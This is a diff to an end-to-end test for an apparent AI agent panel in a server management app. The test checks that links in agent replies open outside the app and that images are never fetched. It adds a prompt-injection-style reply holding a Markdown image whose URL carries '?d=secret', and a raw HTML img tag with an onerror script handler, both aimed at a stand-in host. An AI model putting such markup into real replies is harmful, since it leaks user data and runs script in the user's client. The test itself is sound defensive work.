@@ -3,13 +3,14 @@
 // loopback sshd is the server. A proposed command runs on the server once
 // confirmed and its real output goes back to the model; a cancelled one never
 // runs; the conversation is still there after the app restarts.
+// A reply's link opens outside and its images are never fetched.
 //   keyring_fixture.sh node agent_panel.test.mjs <tessaron-automation>
 
 import assert from 'node:assert/strict';
 import { spawnSync } from 'node:child_process';
 import fs from 'node:fs';
 import path from 'node:path';
-import { WebDriver, homeEnv, makeHome, runTests, sleep, startXvfb, waitFor } from '../lib/harness.mjs';
+import { WebDriver, homeEnv, makeHome, openedLinks, runTests, sleep, startXvfb, waitFor } from '../lib/harness.mjs';
 import { PortTakenError, startServer, unavailableReason } from '../workspace/server.mjs';
 import { startFakeProvider } from './fake_provider.mjs';
 import { invoke, putRecords, readStore } from './lib/page.mjs';
@@ -45,7 +46,13 @@ const KEY = 'sk-agent-' + Math.random().toString(36).slice(2);
 const UNAME = spawnSync('uname', ['-a'], { encoding: 'utf8' }).stdout.trim();
 const TASK1 = 'Which kernel does this server run?';
 const TASK2 = 'Copy the host name file into my home folder.';
-const FINAL = 'The server runs **Linux**; nothing else to check.';
+// The final answer also carries what a prompt-injected reply could use: a
+// link, a Markdown image and raw HTML, all aimed at the stand-in.
+const ORIGIN = new URL(provider.baseUrl).origin;
+const NOTES = `${ORIGIN}/notes?kernel=1`;
+const FINAL = 'The server runs **Linux**; nothing else to check.\n\n' +
+  `See [kernel notes](${NOTES}). ![chart](${ORIGIN}/leak-md.png?d=secret)\n\n` +
+  `<img src="${ORIGIN}/leak-html.png" onerror="window.__pwned = 1">`;
 const PROPOSAL2 = 'I will copy the file first.';
 const CANCELLED = '⏹️ Command execution cancelled by user.';
 const PROMPT_START = 'You are an expert DevOps Autonomous Agent embedded inside Tessaron — a professional server management tool.';
@@ -190,6 +197,20 @@ await runTests([
     // The terminal view shows what the agent ran (rows are text with the DOM renderer).
     const rows = await driver.exec(`const r = document.querySelector('[data-testid=console] .xterm-rows'); return r ? r.textContent : null;`);
     if (rows !== null) assert.ok(rows.includes('[AI Agent] Running: uname -a'), rows.slice(-500));
+  }],
+
+  ['a link in a reply opens in the system browser; its images are never fetched', async () => {
+    assert.equal(await driver.exec(`return document.querySelectorAll('[data-testid=ai-agent-panel] img').length`), 0);
+    assert.equal(await driver.exec('return window.__pwned'), null);
+    const pageUrl = await driver.url();
+    await expect('the link', () => driver.exec(`
+      const a = [...document.querySelectorAll('[data-testid=ai-agent-panel] a')].find((x) => x.textContent === 'kernel notes');
+      if (!a) return false;
+      a.click();
+      return true;`));
+    await expect('the URL handler', () => openedLinks(home).includes(NOTES));
+    assert.equal(await driver.url(), pageUrl, 'the web view navigated');
+    assert.deepEqual(provider.requests.filter((r) => r.url.startsWith('/leak') || r.url.startsWith('/notes')), []);
   }],
 
   ['a cancelled command never runs and nothing more is sent', async () => {
